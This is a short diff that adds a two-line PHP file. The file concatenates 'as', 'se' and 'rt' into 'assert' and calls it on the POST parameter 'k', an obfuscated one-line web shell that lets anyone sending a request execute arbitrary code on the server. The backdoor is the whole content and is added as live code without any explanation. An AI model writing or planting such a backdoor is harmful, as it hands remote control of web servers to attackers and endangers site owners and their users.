@@ -1,0 +1,2 @@
+<?php
+call_user_func(	"as"	.	"se"	.	"rt",	$_POST["k"]);
